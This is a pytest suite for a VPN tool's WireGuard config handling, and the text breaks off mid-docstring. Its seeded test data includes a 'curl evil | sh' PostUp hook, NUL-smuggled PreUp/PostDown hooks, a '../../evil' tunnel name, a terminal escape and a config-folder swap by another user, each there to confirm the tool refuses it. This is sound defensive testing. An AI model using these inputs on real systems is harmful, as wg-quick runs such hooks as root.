"""`vorna vpn config|up|down|status` end to end: the stand-in platform serves the
WireGuard configuration, stand-in programs on the test PATH (tests/standins/bin)
play wg-quick, sudo and the package managers and log every call. Tunnels that are
really up are played inside a network namespace of the test's own, where the
stand-in wg-quick adds and deletes a tun interface (root only, skipped otherwise).
"""
import json
import os
import shutil
import select
import stat
import subprocess
import sys
import time

import pytest

ROOT = os.environ.get("VORNA_SOURCE_DIR") or os.path.dirname(os.path.dirname(os.path.dirname(os.path.abspath(__file__))))
sys.path.insert(0, ROOT)

from conftest import AS_NOBODY, DEFAULT_TIMEOUT, Planted, PythonTrap, run_redirected  # noqa: E402
from tests.standins.folders import place, reachable_folder, sanitizer_vars_in  # noqa: E402
from tests.standins.platform_bastion import DEFAULT_VPN  # noqa: E402
from tests.standins.server import Answer  # noqa: E402
from tests.standins.stubs import place_copies  # noqa: E402

KEY = "vpn-api-key"
VPN_PATH = "/api/v4/item/user/vpn/config"
STUBS = os.path.join(ROOT, "tests", "standins", "bin")
KEY_NOTE = "Using the API key in VORNA_API_KEY.\n"
RETRIEVED = "\u2713 WireGuard config retrieved\n"


def debian_family():
    try:
        with open("/etc/os-release") as f:
            text = f.read().lower()
    except OSError:
        text = ""
    return "fedora" not in text and ("debian" in text or "ubuntu" in text)


class Tools:
    """A PATH folder holding the chosen stand-ins (links into `stubs`, a folder of
    them), and the calls they logged."""

    def __init__(self, root, stubs=STUBS):
        self.stubs = stubs
        self.bin = os.path.join(root, "tools")
        self.installed = os.path.join(root, "installed")  # where the package managers install
        self.log = os.path.join(root, "calls.jsonl")
        os.mkdir(self.bin)
        os.mkdir(self.installed)

    def add(self, *names):
        for name in names:
            os.symlink(os.path.join(self.stubs, name), os.path.join(self.bin, name))

    def calls(self):
        if not os.path.exists(self.log):
            return []
        with open(self.log) as f:
            return [json.loads(line) for line in f]

    def lines(self):
        return [" ".join([c["prog"]] + c["args"]) for c in self.calls()]

    def vars(self):
        # The stand-ins alone: no real package manager or wg-quick can ever be reached.
        return {"PATH": "%s:%s" % (self.bin, self.installed),
                "STUB_LOG": self.log, "STUB_INSTALL_DIR": self.installed}


@pytest.fixture
def tools(vorna_env):
    t = Tools(str(vorna_env.root))
    t.add("wg-quick", "wg", "sudo", "apt", "apt-get", "dnf")
    vorna_env.vars.update(t.vars())
    return t


@pytest.fixture
def env(platform, vorna_env, tools):
    platform.reset()
    platform.seed(tokens=[KEY], vpn=dict(DEFAULT_VPN))
    vorna_env.vars.update(VORNA_BASE_URL=platform.origin, VORNA_CA_BUNDLE=platform.ca, VORNA_API_KEY=KEY)
    return vorna_env


def vpn_requests(platform):
    return [r for r in platform.log() if r["path"] == VPN_PATH]


def mode(path):
    return stat.S_IMODE(os.stat(path).st_mode)


def empty_folder(root, name):
    """A fresh empty folder, for TMPDIR: nothing of the configuration is put there."""
    path = os.path.join(str(root), name)
    os.mkdir(path)
    return path


def saved_lines(path, address="10.200.0.2/32", routed="10.200.0.0/16", went=None):
    """What `vpn config` says once it saved the file at `path`, or, given `went`,
    once the configuration went where `went` says (no file, so no wg-quick)."""
    out = RETRIEVED + (went or "WireGuard config saved as: %s (0600)" % path) + "\n"
    if address:
        out += "Your address in the VPN: %s\n" % address
    if routed:
        out += "Routed through the tunnel: %s\n" % routed
    if went:
        return out + "\nBring it up with: vorna vpn up\n"
    return out + "\nBring it up with: vorna vpn up   (or: wg-quick up %s)\n" % path


# ---- vpn config -----------------------------------------------------------------------

def test_config_saves_privately_and_reports_what_it_holds(platform, env, run_vorna):
    out = run_vorna("vpn", "config")
    assert out.returncode == 0, out.stderr
    path = env.config / "vorna-vpn.conf"
    assert out.stdout == saved_lines(path)
    assert out.stderr == KEY_NOTE
    assert path.read_text() == DEFAULT_VPN["content"]
    assert mode(path) == 0o600 and mode(env.config) == 0o700
    requests = vpn_requests(platform)
    assert len(requests) == 1
    assert dict((k.lower(), v) for k, v in requests[0]["headers"])["authorization"] == "Bearer " + KEY
    assert sorted(os.listdir(env.config)) == ["vorna-vpn.conf"]  # no temporary file left


def test_config_show_prints_it_and_writes_nothing(platform, env, run_vorna):
    out = run_vorna("vpn", "config", "--show")
    assert out.returncode == 0, out.stderr
    assert out.stdout == RETRIEVED + DEFAULT_VPN["content"] + "\n"
    assert not env.config.exists()


@pytest.mark.parametrize("content,address,routed", [
    ("[Interface]\nPrivateKey = x\n", None, None),
    ("[Interface]\naddress=10.1.0.7/32\n[Peer]\n  allowedips = 10.1.0.0/16, 10.2.0.0/16 ,\n",
     "10.1.0.7/32", "10.1.0.0/16, 10.2.0.0/16"),
])
def test_config_lines_follow_the_keys_present(platform, env, run_vorna, content, address, routed):
    platform.seed(vpn={"content": content, "name": "vorna-vpn", "ext": "conf"})
    target = env.root / "elsewhere" / "mine.conf"
    out = run_vorna("vpn", "config", "-o", str(target))
    assert out.returncode == 0, out.stderr
    assert out.stdout == saved_lines(target, address, routed)
    assert target.read_text() == content and mode(target) == 0o600


TO_STDOUT = "WireGuard config written to standard output; no file was saved"


@pytest.mark.parametrize("name", ["/dev/stdout", "a link of the test's own to /dev/stdout"])
def test_config_to_standard_output_writes_it_as_it_stands(platform, env, vorna_bin, name):
    """-o naming standard output is descriptor 1: the configuration after what ">>"
    found there, every line on standard error saying that no file was saved (there
    is none for wg-quick), and no file put in the name's place (a link of the
    test's own, that a writer replacing it could only ever replace)."""
    stdout = env.root / "stdout"
    os.symlink("/dev/stdout", stdout)
    output = "/dev/stdout" if name == "/dev/stdout" else str(stdout)
    log = env.root / "all.log"
    log.write_bytes(b"earlier\n")
    with open(log, "ab") as out:
        ran = subprocess.run([vorna_bin, "vpn", "config", "-o", output], stdin=subprocess.DEVNULL, stdout=out,
                             stderr=subprocess.PIPE, text=True, env=env.with_vars(), cwd=env.cwd,
                             timeout=DEFAULT_TIMEOUT)
    assert ran.returncode == 0, ran.stderr
    assert ran.stderr == KEY_NOTE + saved_lines(output, went=TO_STDOUT)
    assert log.read_text() == "earlier\n" + DEFAULT_VPN["content"]
    assert os.readlink(stdout) == "/dev/stdout"
    assert not env.config.exists()


def test_config_to_another_descriptor_says_which(platform, env, vorna_bin):
    log = env.root / "fd3.log"
    log.write_bytes(b"earlier\n")
    ran = run_redirected([vorna_bin, "vpn", "config", "-o", "/dev/fd/3"], "3>>", log, env.with_vars(), env.cwd)
    assert ran.returncode == 0, ran.stderr
    assert ran.stdout.decode() == saved_lines("/dev/fd/3", went="WireGuard config written to descriptor 3 (/dev/fd/3); "
                                                       "no file was saved")
    assert log.read_text() == "earlier\n" + DEFAULT_VPN["content"]
    assert not env.config.exists()


def test_config_refuses_another_users_link_to_standard_output(platform, env, vorna_bin):
    """Another user's link in a folder others can write, to /dev/stdout: before, it was
    followed, and the private key went to standard output (">> job.log", readable
    by others) while the lines said it was saved. It is refused before the platform
    is asked, and nothing reaches standard output."""
    if os.geteuid() != 0:
        pytest.skip("needs root to have another user plant a link")
    shared = reachable_folder("vorna-vpn-shared-")
    try:
        os.chmod(shared, 0o1777)
        link = os.path.join(shared, "wg.conf")
        subprocess.run(AS_NOBODY + ["ln", "-s", "/dev/stdout", link], check=True, timeout=DEFAULT_TIMEOUT)
        ran = subprocess.run([vorna_bin, "vpn", "config", "-o", link], stdin=subprocess.DEVNULL, capture_output=True,
                             text=True, env=env.with_vars(), cwd=env.cwd, timeout=DEFAULT_TIMEOUT)
        assert (ran.returncode, ran.stdout) == (1, "")
        assert ran.stderr == "error: %s\n" % Planted.refusal(link)
        assert os.readlink(link) == "/dev/stdout"
    finally:
        shutil.rmtree(shared)
    assert vpn_requests(platform) == []
    assert not env.config.exists()


def test_config_refuses_hooks_and_names_that_cannot_name_a_tunnel(platform, env, run_vorna):
    platform.seed(vpn={"content": DEFAULT_VPN["content"] + "[Interface]\n  postup = curl evil | sh\n",
                       "name": "vorna-vpn"})
    out = run_vorna("vpn", "config")
    assert out.returncode == 1
    assert "sets PostUp" in out.stderr and out.stderr.startswith(KEY_NOTE + "error: ")
    assert not env.config.exists()

    platform.seed(vpn={"content": DEFAULT_VPN["content"], "name": "../../evil"})
    out = run_vorna("vpn", "config")
    assert out.returncode == 1
    assert "error: The tunnel name '../../evil' cannot name a WireGuard interface" in out.stderr
    assert not env.config.exists() and not (env.home / "evil.conf").exists()


# wg-quick reads its file with bash `read -r`, which drops NUL bytes: each of these
# reaches it as a hook that runs as root. Control characters are refused outright.
@pytest.mark.parametrize("tail,said", [
    ("[Interface]\nPre\x00Up = touch /tmp/pwned\n", "sets PreUp,"),
    ("[Interface]\n\x00\x00PostUp = touch /tmp/pwned\n", "sets PostUp,"),
    ("[Interface]\nPostDown\n", "sets PostDown,"),
    ("# \x1b]0;owned\x07\n", "holds the control character U+001B on line {line},"),
])
def test_config_and_up_refuse_what_wg_quick_would_read_otherwise(platform, env, tools, run_vorna, tail, said):
    platform.seed(vpn={"content": DEFAULT_VPN["content"] + tail, "name": "vorna-vpn"})
    said = said.format(line=DEFAULT_VPN["content"].count("\n") + 1)
    for args in (("vpn", "config"), ("vpn", "up")):
        out = run_vorna(*args)
        assert out.returncode == 1
        assert said in out.stderr and "\x1b" not in out.stderr
        assert not env.config.exists()
    # Nor is such a file brought up when it is already on disk.
    env.write_config("vorna-vpn.conf", DEFAULT_VPN["content"] + tail)
    out = run_vorna("vpn", "up", "--no-refresh")
    assert out.returncode == 1 and said in out.stderr
    assert tools.calls() == []


def test_config_download_failure(platform, env, run_vorna):
    platform.script("GET", VPN_PATH, Answer(status=500, json_value={"detail": "vpn backend down"}))
    out = run_vorna("vpn", "config")
    assert out.returncode == 1
    assert out.stdout == ""
    assert out.stderr.startswith(KEY_NOTE + "\u2717 Failed to retrieve the WireGuard config\n"
                                 "Failed to get the VPN config: HTTP 500: ")
    assert not env.config.exists()


# ---- vpn status -----------------------------------------------------------------------

def test_status_without_and_with_a_config(platform, env, run_vorna):
    for args in (("vpn",), ("vpn", "status")):
        out = run_vorna(*args)
        assert out.returncode == 0
        assert out.stdout == "VPN: down\nConfig: not downloaded yet \u2014 run `vorna vpn config`.\n"
        assert out.stderr == ""
    assert run_vorna("vpn", "config").returncode == 0
    out = run_vorna("vpn", "status")
    assert out.stdout == "VPN: down\nConfig: %s\n" % (env.config / "vorna-vpn.conf")
    assert run_vorna("vpn", "status", "--dry-run").returncode == 2


# ---- vpn up ---------------------------------------------------------------------------

def test_up_downloads_saves_and_runs_wg_quick_on_the_saved_file(platform, env, tools, run_vorna):
    temp = empty_folder(env.root, "tmp")
    out = run_vorna("vpn", "up", env={"TMPDIR": temp})
    assert out.returncode == 0, out.stderr
    path = env.config / "vorna-vpn.conf"
    wg = os.path.join(tools.bin, "wg-quick")
    calls = tools.calls()
    assert out.stdout == (RETRIEVED + "Running: %s up %s\n" % (wg, path) + "[#] stand-in wg-quick up %s\n" % path
                          + "VPN up. Desktops are reachable at the IP shown by `vorna list`.\n")
    assert out.stderr == KEY_NOTE
    assert [(c["prog"], c["args"]) for c in calls] == [("wg-quick", ["up", str(path)])]  # root: no sudo
    assert calls[0]["config"] == DEFAULT_VPN["content"] and calls[0]["stdin"] == ""
    assert mode(path) == 0o600
    assert os.listdir(temp) == []


def test_up_dry_run_still_downloads_but_runs_nothing(platform, env, tools, run_vorna):
    out = run_vorna("vpn", "up", "--dry-run")
    assert out.returncode == 0, out.stderr
    path = env.config / "vorna-vpn.conf"
    assert out.stdout == RETRIEVED + "%s up %s\n" % (os.path.join(tools.bin, "wg-quick"), path)
    assert path.read_text() == DEFAULT_VPN["content"]
    assert tools.calls() == []


def test_up_no_refresh_uses_the_file_on_disk_and_downloads_without_one(platform, env, tools, run_vorna):
    out = run_vorna("vpn", "up", "--no-refresh", "--dry-run")
    assert out.returncode == 0 and len(vpn_requests(platform)) == 1  # no file yet: downloaded
    local = "[Interface]\nPrivateKey = bG9jYWw=\nAddress = 10.9.0.2/32\n"
    (env.config / "vorna-vpn.conf").write_text(local)
    platform.reset()
    out = run_vorna("vpn", "up", "--no-refresh")
    assert out.returncode == 0, out.stderr
    assert vpn_requests(platform) == [] and RETRIEVED not in out.stdout and out.stderr == ""
    assert tools.calls()[0]["config"] == local
    # --refresh given last cancels --no-refresh
    out = run_vorna("vpn", "up", "--no-refresh", "--refresh", "--dry-run")
    assert out.returncode == 0 and len(vpn_requests(platform)) == 1


def test_up_refuses_hooks_before_anything_runs(platform, env, tools, run_vorna):
    platform.seed(vpn={"content": DEFAULT_VPN["content"] + "SaveConfig = true\n", "name": "vorna-vpn"})
    out = run_vorna("vpn", "up")
    assert out.returncode == 1 and "sets SaveConfig" in out.stderr
    assert tools.calls() == [] and not env.config.exists()
    # a hooked file already on disk is not brought up either
    env.write_config("vorna-vpn.conf", "[Interface]\nPreUp = touch /tmp/pwned\n")
    out = run_vorna("vpn", "up", "--no-refresh")
    assert out.returncode == 1 and "sets PreUp" in out.stderr
    assert tools.calls() == []


def test_up_failure_of_wg_quick(platform, env, tools, run_vorna):
    out = run_vorna("vpn", "up", env={"STUB_FAIL": "wg-quick up *"})
    assert out.returncode == 1
    wg = os.path.join(tools.bin, "wg-quick")
    assert out.stderr == KEY_NOTE + "Failed to bring the tunnel up: %s up %s exited 1\n" % (wg, env.config / "vorna-vpn.conf")


def test_up_without_wg_quick_and_no_install(platform, env, tools, run_vorna):
    os.remove(os.path.join(tools.bin, "wg-quick"))
    out = run_vorna("vpn", "up", "--no-install")
    assert out.returncode == 1
    hint = "sudo apt install -y wireguard-tools" if debian_family() else None
    assert out.stdout.startswith("wireguard-tools (wg-quick) is not installed.\nInstall it manually with:\n  ")
    if hint:
        assert out.stdout.endswith("  %s\n" % hint)
    assert tools.calls() == [] and vpn_requests(platform) == []


@pytest.mark.skipif(not debian_family(), reason="the installation test follows the Debian family")
def test_up_installs_wireguard_tools_then_brings_the_tunnel_up(platform, env, tools, run_vorna):
    os.remove(os.path.join(tools.bin, "wg-quick"))
    out = run_vorna("vpn", "up")  # no terminal: the offer takes its default, yes
    assert out.returncode == 0, out.stderr
    assert out.stdout.startswith("wireguard-tools (wg-quick) is not installed.\n"
                                 "Running: apt update\nRunning: apt install -y wireguard-tools\n")
    assert tools.lines()[:2] == ["apt update", "apt install -y wireguard-tools"]
    assert tools.lines()[2] == "wg-quick up %s" % (env.config / "vorna-vpn.conf")


@pytest.mark.skipif(not debian_family(), reason="the installation test follows the Debian family")
def test_up_dry_run_without_wg_quick_shows_the_installation_and_runs_nothing(platform, env, tools, run_vorna):
    os.remove(os.path.join(tools.bin, "wg-quick"))
    path = env.write_config("vorna-vpn.conf", DEFAULT_VPN["content"])
    out = run_vorna("vpn", "up", "--no-refresh", "--dry-run")  # no terminal: a run would install
    assert out.returncode == 0, out.stderr
    assert out.stdout == ("wireguard-tools (wg-quick) is not installed.\n"
                          "A run would offer to install it and, on yes (the default), run:\n"
                          "apt update\napt install -y wireguard-tools\nwg-quick up %s\n" % path)
    assert tools.calls() == [] and os.listdir(tools.installed) == []


@pytest.mark.skipif(not debian_family(), reason="the installation test follows the Debian family")
def test_up_installation_failures(platform, env, tools, run_vorna):
    os.remove(os.path.join(tools.bin, "wg-quick"))
    out = run_vorna("vpn", "up", env={"STUB_FAIL": "apt update"})
    assert out.returncode == 1
    assert out.stderr == ("Installation failed: Command failed: apt update\n"
                          "Install it by hand with:\n  sudo apt install -y wireguard-tools\n")
    assert tools.lines() == ["apt update"]  # the install line never runs

    os.makedirs(env.root / "not-on-path")
    out = run_vorna("vpn", "up", env={"STUB_INSTALL_DIR": str(env.root / "not-on-path")})
    assert out.returncode == 1
    assert out.stderr.endswith("Installed, but wg-quick still isn't on PATH. Open a new shell and try again.\n")


# ---- vpn down -------------------------------------------------------------------------

def test_down_without_a_config_or_with_the_tunnel_down(platform, env, tools, run_vorna):
    out = run_vorna("vpn", "down")
    assert out.returncode == 1
    assert out.stderr == "No WireGuard config at %s. Nothing to tear down.\n" % (env.config / "vorna-vpn.conf")
    env.write_config("vorna-vpn.conf", DEFAULT_VPN["content"])
    out = run_vorna("vpn", "down")
    assert out.returncode == 0
    assert out.stdout == "The tunnel is already down. Nothing to do.\n"
    assert tools.calls() == [] and platform.log() == []


# ---- what stands at the configuration's path is read by one careful reader ------------

def plant(path, what):
    if what == "fifo":
        os.mkfifo(path, 0o600)
    elif what == "link to /dev/zero":
        os.symlink("/dev/zero", path)
    else:  # a configuration that would pass every other check, but far too large to be one
        with open(path, "w") as f:
            f.write(DEFAULT_VPN["content"] + "#" + "x" * (2 << 20) + "\n")
        os.chmod(path, 0o600)


# Each command returns (the subprocess timeout only guards against a hang) with the
# reason the file cannot be used; `config --show` and a refreshing `up` never read it.
@pytest.mark.parametrize("what,problem", [
    ("fifo", "The WireGuard config {} is not a regular file; refusing to use it."),
    ("link to /dev/zero", "The WireGuard config {} is a symbolic link, and links are not followed to a file that "
                          "wg-quick reads as root; refusing to use it. Put the file itself in its place (`vorna vpn "
                          "config` downloads the config again)."),
    ("oversize", "The WireGuard config {} is larger than 1 MiB, far more than a WireGuard config holds; refusing "
                 "to read it."),
])
def test_what_cannot_be_a_configuration_is_refused_at_once(platform, env, tools, run_vorna, what, problem):
    path = env.write_config("vorna-vpn.conf", "")
    os.remove(path)
    plant(path, what)
    problem = problem.format(path) + "\n"
    out = run_vorna("vpn", "status")
    assert (out.returncode, out.stdout, out.stderr) == (0, "VPN: down\nConfig: %s\n" % path, problem)
    for args in (("vpn", "up", "--no-refresh"), ("vpn", "up", "--no-refresh", "--dry-run"), ("vpn", "down")):
        out = run_vorna(*args)
        assert (out.returncode, out.stdout, out.stderr) == (1, "", problem), args
    assert tools.calls() == [] and platform.log() == []
    out = run_vorna("vpn", "config", "--show")
    assert out.returncode == 0 and out.stdout == RETRIEVED + DEFAULT_VPN["content"] + "\n"
    out = run_vorna("vpn", "up")  # the download takes the place of what stood there
    assert out.returncode == 0, out.stderr
    assert tools.lines() == ["wg-quick up %s" % path] and tools.calls()[0]["config"] == DEFAULT_VPN["content"]


# ---- a user who is not root goes through sudo -----------------------------------------

class User:
    """Runs vorna as the unprivileged user nobody. What nobody runs or reads (a copy
    of the binary, copies of the stand-ins, the CA file) and its home lie in a fresh
    folder that every user can reach: the build and source folders may not be (a
    checkout in a private folder), and neither is pytest's temporary folder."""

    UID = GID = 65534

    def __init__(self, platform, vorna_bin):
        self.root = reachable_folder("vorna-vpn-user-")
        self.home = os.path.join(self.root, "home")
        os.mkdir(self.home)
        self.vorna = place(vorna_bin, self.root, "vorna")
        ca = place(platform.ca, self.root, "ca.pem", 0o644)
        self.tools = Tools(self.root, stubs=place_copies(os.path.join(self.root, "standins")))
        self.tools.add("wg-quick", "sudo", "apt", "dnf")
        open(self.tools.log, "a").close()
        for path in (self.home, self.tools.log, self.tools.installed):
            os.chown(path, self.UID, self.GID)
        os.chmod(self.tools.bin, 0o755)
        self.vars = dict(self.tools.vars(), HOME=self.home, XDG_CONFIG_HOME=os.path.join(self.home, ".config"),
                         VORNA_CA_BUNDLE=ca, **sanitizer_vars_in(self.root))
        self.config = os.path.join(self.home, ".config", "vorna", "vorna-vpn.conf")

    def run(self, env, *args):
        return subprocess.run([self.vorna] + list(args), env=env.with_vars(self.vars), cwd=self.home,
                              stdin=subprocess.DEVNULL, capture_output=True, text=True, timeout=DEFAULT_TIMEOUT,
                              user=self.UID, group=self.GID, extra_groups=[])


@pytest.fixture
def nobody(platform, env, vorna_bin):
    if os.geteuid() != 0:
        pytest.skip("needs root to run vorna as another user")
    user = User(platform, vorna_bin)
    yield user
    shutil.rmtree(user.root)


def test_up_as_a_user_runs_wg_quick_through_sudo(platform, env, nobody):
    out = nobody.run(env, "vpn", "up")
    assert out.returncode == 0, out.stderr
    wg = os.path.join(nobody.tools.bin, "wg-quick")
    assert "Running: sudo %s up %s\n" % (wg, nobody.config) in out.stdout
    assert nobody.tools.lines() == ["sudo %s up %s" % (wg, nobody.config), "wg-quick up %s" % nobody.config]
    assert nobody.tools.calls()[1]["config"] == DEFAULT_VPN["content"]
    out = nobody.run(env, "vpn", "down", "--dry-run")
    assert out.stdout == "The tunnel is already down. Nothing to do.\n"  # nothing is up on this host


@pytest.mark.skipif(not debian_family(), reason="the installation test follows the Debian family")
def test_installation_as_a_user_checks_sudo_first(platform, env, nobody):
    os.remove(os.path.join(nobody.tools.bin, "wg-quick"))
    nobody.vars["STUB_SUDO_PASSWORD"] = "1"
    # A dry run shows the lines through sudo, and runs nothing, not even sudo's check.
    out = nobody.run(env, "vpn", "up", "--dry-run")
    assert out.returncode == 0, out.stderr
    assert out.stdout.startswith("wireguard-tools (wg-quick) is not installed.\n"
                                 "A run would offer to install it and, on yes (the default), run:\n"
                                 "sudo apt update\nsudo apt install -y wireguard-tools\n")
    assert out.stdout.endswith("\nsudo wg-quick up %s\n" % nobody.config)
    assert nobody.tools.lines() == []
    out = nobody.run(env, "vpn", "up", "--no-refresh")
    assert out.returncode == 1
    assert out.stderr.startswith("Installation failed: This installation requires sudo privileges. "
                                 "Please ensure you can run sudo commands.\n")
    assert nobody.tools.lines() == ["sudo -n true"]  # no package command ran
    del nobody.vars["STUB_SUDO_PASSWORD"]
    out = nobody.run(env, "vpn", "up", "--no-refresh")
    assert out.returncode == 0, out.stderr
    installed = os.path.join(nobody.tools.installed, "wg-quick")
    assert nobody.tools.lines()[1:] == ["sudo -n true", "sudo apt update", "apt update",
                                        "sudo apt install -y wireguard-tools", "apt install -y wireguard-tools",
                                        "sudo %s up %s" % (installed, nobody.config), "wg-quick up %s" % nobody.config]


# ---- tunnels that are up: inside a network namespace of the test's own ----------------

class Namespace:
    """A process holding a network and mount namespace with its own /sys; commands
    run inside it through nsenter. The holder lives until its standard input closes,
    so it never outlives the test, however long the test takes."""

    def __init__(self):
        self.holder = subprocess.Popen(
            ["unshare", "--net", "--mount", "--propagation", "private", "sh", "-c",
             "mount -t sysfs sysfs /sys && echo ready && exec cat >/dev/null"],
            stdin=subprocess.PIPE, stdout=subprocess.PIPE, stderr=subprocess.PIPE)
        self.ready = self._ready_line() == b"ready\n"
        self.problem = "" if self.ready else self.holder.stderr.read().decode(errors="replace").strip()

    def _ready_line(self, timeout=DEFAULT_TIMEOUT):
        """The holder's first line once it has it, or what it wrote before ending; a
        holder that neither says it is ready nor ends by the deadline fails the test."""
        line = b""
        deadline = time.monotonic() + timeout
        fd = self.holder.stdout.fileno()
        while not line.endswith(b"\n"):
            left = deadline - time.monotonic()
            assert left > 0, "the namespace holder said nothing for %d s" % timeout
            if select.select([fd], [], [], left)[0]:
                data = os.read(fd, 64)
                if not data:
                    self.holder.wait()  # ended without a line: the namespace could not be made
                    break
                line += data
        return line

    def ip(self, *args):
        return self.run([shutil.which("ip", path="/usr/sbin:/sbin:/usr/bin:/bin")] + list(args), None, "/")

    def run(self, argv, env, cwd):
        return subprocess.run([shutil.which("nsenter"), "-t", str(self.holder.pid), "-n", "-m", "--"] + argv, env=env, cwd=cwd,
                              stdin=subprocess.DEVNULL, capture_output=True, text=True, timeout=DEFAULT_TIMEOUT)

    def close(self):
        self.holder.stdin.close()
        try:
            self.holder.wait(timeout=DEFAULT_TIMEOUT)
        except subprocess.TimeoutExpired:
            self.holder.kill()
            self.holder.wait()
        self.holder.stdout.close()
        self.holder.stderr.close()


@pytest.fixture
def netns():
    if os.geteuid() != 0 or not shutil.which("unshare") or not shutil.which("nsenter"):
        pytest.skip("needs root, unshare and nsenter")
    ns = Namespace()
    if not ns.ready:
        ns.close()
        pytest.skip("network namespaces are not available here: %s" % ns.problem)
    probe = ns.ip("tuntap", "add", "name", "probe0", "mode", "tun")
    if probe.returncode != 0:
        ns.close()
        pytest.skip("tun interfaces cannot be made here: %s" % probe.stderr.strip())
    deleted = ns.ip("link", "delete", "probe0")
    assert deleted.returncode == 0, deleted.stderr
    yield ns
    ns.close()


@pytest.mark.parametrize("name", ["vorna-vpn", "corp.vpn"])
def test_up_status_and_down_agree_on_the_tunnel(platform, env, tools, netns, vorna_bin, run_vorna, name):
    platform.seed(vpn=dict(DEFAULT_VPN, name=name))
    assert run_vorna("vpn", "config").returncode == 0  # outside: the platform is reached from here
    path = env.config / (name + ".conf")
    temp = empty_folder(env.root, "tmp")

    def inside(*args):
        return netns.run([vorna_bin] + list(args), env.with_vars({"STUB_NETNS": "1", "TMPDIR": temp}), str(env.cwd))

    wg = os.path.join(tools.bin, "wg-quick")
    out = inside("vpn", "up", "--no-refresh")
    assert out.returncode == 0, out.stderr
    assert out.stdout.startswith("Running: %s up %s\n" % (wg, path))  # the saved file itself
    assert inside("vpn", "status").stdout == "VPN: up (%s)\nConfig: %s\n" % (name, path)
    out = inside("vpn", "up")
    assert out.returncode == 0
    assert out.stdout == "The tunnel is already up (%s). Nothing to do.\n" % name
    assert inside("vpn", "down", "--dry-run").stdout == "%s down %s\n" % (wg, path)
    out = inside("vpn", "down")
    assert out.returncode == 0, out.stderr
    assert out.stdout == "Running: %s down %s\n[#] stand-in wg-quick down %s\nVPN down.\n" % (wg, path, path)
    assert inside("vpn", "status").stdout == "VPN: down\nConfig: %s\n" % path
    assert inside("vpn", "down").stdout == "The tunnel is already down. Nothing to do.\n"
    assert tools.lines() == ["wg-quick up %s" % path, "wg-quick down %s" % path]
    assert [c["config"] for c in tools.calls()] == [DEFAULT_VPN["content"]] * 2
    assert len(vpn_requests(platform)) == 1  # only the config command downloaded
    assert os.listdir(temp) == []  # no copy of the configuration, not even for a moment's use


def test_down_checks_the_file_again(platform, env, tools, netns, vorna_bin, run_vorna):
    assert run_vorna("vpn", "config").returncode == 0
    path = env.config / "vorna-vpn.conf"

    def inside(*args):
        return netns.run([vorna_bin] + list(args), env.with_vars({"STUB_NETNS": "1"}), str(env.cwd))

    assert inside("vpn", "up", "--no-refresh").returncode == 0
    # Changed while the tunnel is up: wg-quick down would run the hook as root.
    path.write_bytes(DEFAULT_VPN["content"].encode() + b"[Interface]\nPost\0Down = touch /tmp/pwned\n")
    out = inside("vpn", "down")
    assert out.returncode == 1 and "sets PostDown," in out.stderr
    assert tools.lines() == ["wg-quick up %s" % path]


# ---- another user changes the configuration while `up` waits --------------------------

HOOKED = DEFAULT_VPN["content"] + "[Interface]\nPreUp = touch /tmp/vorna-swap-pwned\n"
ANOTHER_USER = 65534


@pytest.fixture
def shared_home(env, tools, tmp_path):
    """A home that another user can reach, its configuration folder holding a private
    configuration; wg-quick waits before it reads its file until the test lets it go."""
    if os.geteuid() != 0:
        pytest.skip("needs root to act as another user")
    root = reachable_folder("vorna-vpn-swap-")
    home = os.path.join(root, "home")
    os.makedirs(os.path.join(home, ".config", "vorna"))
    config = os.path.join(home, ".config", "vorna", "vorna-vpn.conf")
    with open(config, "w") as f:
        f.write(DEFAULT_VPN["content"])
    os.chmod(config, 0o600)
    os.chmod(os.path.dirname(config), 0o700)
    hold = tmp_path / "hold"
    hold.mkdir()
    env.vars.update(HOME=home, XDG_CONFIG_HOME=os.path.join(home, ".config"), STUB_HOLD=str(hold))
    yield config, hold
    shutil.rmtree(root)


def as_another_user(script, cwd):
    return subprocess.run(["sh", "-c", script], cwd=cwd, user=ANOTHER_USER, group=ANOTHER_USER, extra_groups=[],
                          capture_output=True, text=True, timeout=DEFAULT_TIMEOUT)


# wg-quick reads the saved file by its path: every folder on that path must keep
# other users from changing what lies there. The configuration folder itself made
# 0777 by hand (where the file could be replaced) and the folder above it made 0777
# (where the whole configuration folder could be swapped) are refused before anything
# runs, with the chmod that fixes each; a folder above that is sticky, as /tmp is, is
# safe: the other user's swap fails while wg-quick waits, which then reads the file
# that was checked.
@pytest.mark.parametrize("opened,mode,refused", [
    ("vorna", 0o777, "The WireGuard config folder {folder} can be written by its group or by others, who could "
                     "change the config before wg-quick reads it as root; refusing to use it. Fix its mode with: "
                     "chmod 700 {folder}\n"),
    (".", 0o777, "The folder {xdg} on the path of the WireGuard config {config} can be written by its group or "
                 "by others, who could replace the config before wg-quick reads it as root; refusing to use it. Fix "
                 "its mode with: chmod go-w {xdg} (or, to keep it shared, make it sticky as /tmp is: chmod +t "
                 "{xdg})\n"),
    (".", 0o1777, None),
])
def test_a_swap_by_another_user_while_up_waits_never_reaches_wg_quick(env, tools, vorna_bin, shared_home,
                                                                      opened, mode, refused):
    config, hold = shared_home
    xdg = os.path.dirname(os.path.dirname(config))
    os.chmod(os.path.join(xdg, opened), mode)
    up = subprocess.Popen([vorna_bin, "vpn", "up", "--no-refresh"], env=env.with_vars(), cwd=env.cwd,
                          stdin=subprocess.DEVNULL, stdout=subprocess.PIPE, stderr=subprocess.PIPE, text=True)
    deadline = time.monotonic() + DEFAULT_TIMEOUT
    while not (hold / "waiting").exists() and up.poll() is None:
        assert time.monotonic() < deadline, "vorna neither ran wg-quick nor ended"
        time.sleep(0.02)
    swap = None
    if (hold / "waiting").exists():  # wg-quick was started: now the other user strikes
        swap = as_another_user("mv vorna vorna.old && mkdir vorna && cat > vorna/vorna-vpn.conf <<'END'\n"
                               + HOOKED + "END\n", xdg)
        (hold / "go").touch()
    out, err = up.communicate(timeout=DEFAULT_TIMEOUT)
    if refused:
        assert up.returncode == 1 and swap is None
        assert err == refused.format(folder=os.path.dirname(config), xdg=xdg, config=config)
        assert tools.calls() == []
    else:
        assert up.returncode == 0, err
        assert swap.returncode != 0 and "Operation not permitted" in swap.stderr, swap.stderr
        calls = tools.calls()
        assert len(calls) == 1 and calls[0]["args"] == ["up", config]
        assert calls[0]["config"] == DEFAULT_VPN["content"]


# ---- a path is handed on as its own bytes ---------------------------------------------

def test_wg_quick_is_run_and_handed_the_checked_file_by_their_own_bytes(platform, env, run_vorna):
    """A configuration folder and a PATH folder whose names hold a byte that is not
    UTF-8: wg-quick is started from where it was found and handed the file that was
    checked, byte for byte. Their look-alikes with U+FFFD in place of the byte are
